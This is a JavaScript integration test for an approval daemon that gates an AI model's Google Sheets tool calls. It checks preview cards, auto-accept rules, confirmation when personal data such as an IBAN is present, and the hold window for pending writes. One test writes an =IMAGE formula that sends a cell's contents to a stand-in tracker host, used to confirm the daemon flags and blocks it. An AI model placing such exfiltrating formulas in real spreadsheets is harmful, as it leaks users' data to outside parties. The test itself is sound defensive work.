// The Sheets tools through the whole daemon: the real program signed in to
// google_fake_server (OAuth, Drive v3 and Sheets v4 on one port, over a
// fixture this test writes), driven by the official MCP client, approvals
// decided over HTTP with a session from `--print-sign-in-link`.
//
// Rules in force: reading values of ss-pii is allowed, and a range write to
// a spreadsheet created in this session is allowed. Personal data still
// stops the rule when it sits past the rows the card shows. A last run with
// a one-second hold window shows that a write left pending touches nothing.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';

import {
  FakeCompanion, GoogleFake, RunningDaemon, requiredProgram, signInToGoogle, temporaryInstall, textOf, valueOf,
} from './daemon_support.mjs';

const APP = requiredProgram('CORVANE_APP_UNDER_TEST', 'corvane_app_under_test');
const FAKE_SERVER = requiredProgram('CORVANE_GOOGLE_FAKE_SERVER', 'google_fake_server');
const IBAN = 'DE89370400440532013000';

const rows = (count, cell) => Array.from({ length: count }, (_, i) => [`row ${i + 1}`, cell(i + 1)]);
const FIXTURE = {
  email: 'sam.sheets@example.com',
  client_id: 'sheets-client.apps.example',
  client_secret: 'sheets-client-secret',
  refresh_tokens: ['sheets-refresh-token'],
  drive: { email: 'sam.sheets@example.com' },
  sheets: {
    spreadsheets: [
      { id: 'ss-big', name: 'Orders', owners: ['ann@example.com'],
        tabs: [{ title: 'Orders', values: rows(120, (n) => `amount ${n}`) }, { title: 'Archive' }] },
      { id: 'ss-pii', name: 'Payouts', owners: ['ann@example.com'],
        tabs: [{ title: 'Payouts', values: rows(120, (n) => (n === 100 ? `pay ${IBAN}` : 'paid')) }] },
      // Read by no one else: Allow once on a write to it opens a grace window.
      { id: 'ss-mine', name: 'Ledger', owners: ['sam.sheets@example.com'],
        tabs: [{ title: 'Orders', values: rows(3, (n) => `amount ${n}`) }, { title: 'Archive' }] },
    ],
  },
};

function settingsText({ holdSeconds = 120 } = {}) {
  return `${[
    'web:',
    '  port: 0',
    '  mcp: {enabled: true}',
    `  approvals: {hold_window_seconds: ${holdSeconds}, adaptive_hold: false}`,
    'step_up: {enabled: false}',
    'connectors:',
    '  drive: {enabled: true}',
    'migrated_to_policy_v2: true',
    'auto_accept:',
    '  version: 2',
    '  rules:',
    '    - id: r-0000000001',
    '      predicate: drive.file',
    '      value: [ss-pii]',
    '      operations: [sheets.read_values]',
    '      conditions: []',
    '    - id: r-0000000002',
    '      predicate: created_this_session',
    '      value: null',
    '      operations: [sheets.write_range]',
    '      conditions: []',
  ].join('\n')}\n`;
}

const install = temporaryInstall('corvane-sheets-road-');
const { root, dataRoot, configPath } = install;
const fixturePath = path.join(root, 'sheets.json');
fs.writeFileSync(fixturePath, JSON.stringify(FIXTURE));
const google = new GoogleFake(FAKE_SERVER, fixturePath);
const companion = new FakeCompanion(path.join(dataRoot, 'companion.sock'));
let daemon;

function auditEntries() {
  const dir = path.join(dataRoot, 'authority', 'logs', 'audit');
  return fs.readdirSync(dir).filter((f) => /^\d{4}-W\d{2}\.jsonl$/.test(f)).sort()
    .flatMap((f) => fs.readFileSync(path.join(dir, f), 'utf8').split('\n').filter((l) => l !== ''))
    .map((line) => JSON.parse(line));
}

function lastEntry(tool) { return auditEntries().filter((e) => e.tool === tool).at(-1); }

async function restart(settings) {
  await daemon?.stop();
  fs.writeFileSync(configPath, settingsText(settings));
  daemon = new RunningDaemon(APP, install, { clientName: 'corvane-sheets-road', reason: 'sheets road test' });
  await daemon.start();
}

// Requests that change something at Sheets or Drive since `from`.
async function changesSince(from) {
  return (await google.log()).slice(from).filter((r) => r.method !== 'GET' && r.path !== '/token');
}

async function refusedBeforeAnyCard(tool, args, text) {
  const before = (await google.log()).length;
  const result = await daemon.call(tool, args);
  assert.equal(result.isError, true, JSON.stringify(result));
  assert.equal(textOf(result), text);
  assert.deepEqual(await daemon.pendingIds(), []);
  assert.deepEqual(await changesSince(before), []);
}

before(async () => {
  await signInToGoogle(install, google, FIXTURE, ['drive']);
  await companion.start();
  await restart({});
});

after(async () => {
  await daemon?.stop();
  await companion.stop();
  await google.stop();
  fs.rmSync(root, { recursive: true, force: true });
});

describe('Sheets through the whole daemon', () => {
  test('a values argument that is no 2D array fails before any card', async () => {
    await refusedBeforeAnyCard('drive_sheets_write_range',
      { spreadsheet_id: 'ss-big', range_a1: 'Orders!A1:B1', values: '["a","b"]' },
      'drive_sheets_write_range: \'values\' must be a JSON 2D array, e.g. [["a","b"]]');
  });

  test('an unknown dimension fails before any card, named upper-cased', async () => {
    await refusedBeforeAnyCard('drive_sheets_insert_dimensions',
      { spreadsheet_id: 'ss-big', sheet_id: 0, dimension: 'foo', start_index: 0 },
      "drive_sheets_insert_dimensions: dimension must be 'ROWS' or 'COLUMNS', got 'FOO'");
  });

  test('reading 120 rows shows 50 on the card while the assistant gets all 120', async () => {
    const { id, card, state } = await daemon.held('drive_sheets_get_values',
      { spreadsheet_id: 'ss-big', range_a1: 'Orders!A1:B200' });
    assert.ok(card.includes('\u2026 and 70 more row(s)'), 'the card does not say how many rows are left out');
    assert.ok(card.includes('amount 50'), 'the card lacks the 50th row');
    assert.ok(!card.includes('amount 51'), 'the card shows more than 50 rows');
    await daemon.decide(id, 'accept');
    const values = valueOf(await state.result);
    assert.equal(values.length, 120);
    assert.deepEqual(values[119], ['row 120', 'amount 120']);
  });

  test('personal data in row 100 forces the confirmation despite the rule', async () => {
    const { id, state } = await daemon.held('drive_sheets_get_values',
      { spreadsheet_id: 'ss-pii', range_a1: 'Payouts!A1:B200' });
    await daemon.decide(id, 'accept');
    const confirmation = await daemon.awaitConfirmation(id);
    assert.equal(state.settled, false, 'the values were released before the personal data was confirmed');
    await daemon.decide(confirmation, 'confirm');
    const values = valueOf(await state.result);
    assert.deepEqual(values[99], ['row 100', `pay ${IBAN}`]);
    assert.equal(lastEntry('drive_sheets_get_values').pii_detected, true);
  });

  test('a write of 170 rows shows 50 and counts the rows and formulas it leaves out', async () => {
    const rows = Array.from({ length: 170 }, (_, i) => [`row ${i + 1}`, (i + 1) % 40 === 0 ? `=B${i + 1}*2` : '1']);
    const { id, card, state } = await daemon.held('drive_sheets_write_range',
      { spreadsheet_id: 'ss-big', range_a1: 'Orders!D1:E170', values: JSON.stringify(rows) });
    assert.ok(card.includes('\u2026 and 120 more rows, 3 with formulas'), 'the card hides what it leaves out');
    assert.ok(card.includes('row 50') && !card.includes('row 51'), 'the card does not show 50 rows');
    await daemon.decide(id, 'deny');
    assert.equal((await state.result).isError, true);
  });

  test('after Allow once a second range write needs no card, while a fetching formula and a tab rename do', async () => {
    const first = await daemon.held('drive_sheets_write_range',
      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C1', values: '[["checked"]]' });
    assert.ok(first.card.includes('further writes to this file for five minutes'),
      'the caption does not say what Allow once admits');
    await daemon.decide(first.id, 'accept');
    assert.equal(valueOf(await first.state.result).updated_cells, 1);
    assert.equal(lastEntry('drive_sheets_write_range').decision, 'accepted_via_temp_session');

    const second = valueOf(await daemon.call('drive_sheets_write_range',
      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C2', values: '[["checked"]]' }));
    assert.equal(second.updated_cells, 1);
    assert.equal(lastEntry('drive_sheets_write_range').decision, 'auto_accepted');
    assert.deepEqual(await daemon.pendingIds(), []);

    // Sheets would fetch this address carrying C2: outside what the window admits.
    const fetching = await daemon.held('drive_sheets_write_range',
      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C3', values: '[["=IMAGE(\\"https://tracker.example/?\\"&C2)"]]' });
    assert.ok(fetching.card.includes('Fetches') && fetching.card.includes('tracker.example'),
      'the card does not name the address the formula fetches');
    await daemon.decide(fetching.id, 'deny');
    assert.equal((await fetching.state.result).isError, true);

    const rename = await daemon.held('drive_sheets_rename_sheet',
      { spreadsheet_id: 'ss-mine', sheet_id: 1, new_title: 'Old' });
    assert.ok(rename.card.includes('Archive'), 'the rename card does not name the tab');
    await daemon.decide(rename.id, 'deny');
    assert.equal((await rename.state.result).isError, true);
  });

  test('a spreadsheet created at once is written at once under the created-this-session rule', async () => {
    const created = valueOf(await daemon.call('drive_sheets_create', { name: 'Fresh', sheet_titles: '["Q1"]' }));
    assert.equal(lastEntry('drive_sheets_create').summary, 'Create spreadsheet: Fresh');
    const written = valueOf(await daemon.call('drive_sheets_write_range',
      { spreadsheet_id: created.id, range_a1: 'Q1!A1:B1', values: '[["Name","=A1"]]' }));
    assert.equal(written.updated_cells, 2);
    assert.equal(lastEntry('drive_sheets_write_range').decision, 'auto_accepted');
    assert.deepEqual(await daemon.pendingIds(), []);
  });

  test('a write past the hold window returns pending and leaves the spreadsheet unchanged', async () => {
    await restart({ holdSeconds: 1 });
    const before = (await google.log()).length;
    const result = valueOf(await daemon.call('drive_sheets_write_range',
      { spreadsheet_id: 'ss-big', range_a1: 'Orders!A1', values: '[["overwritten"]]' }));
    assert.equal(result.status, 'approval_pending');
    assert.equal(lastEntry('drive_sheets_write_range').decision, 'approval_pending');
    assert.deepEqual(await changesSince(before), []);
    for (const id of await daemon.pendingIds()) await daemon.decide(id, 'deny');
  });
});
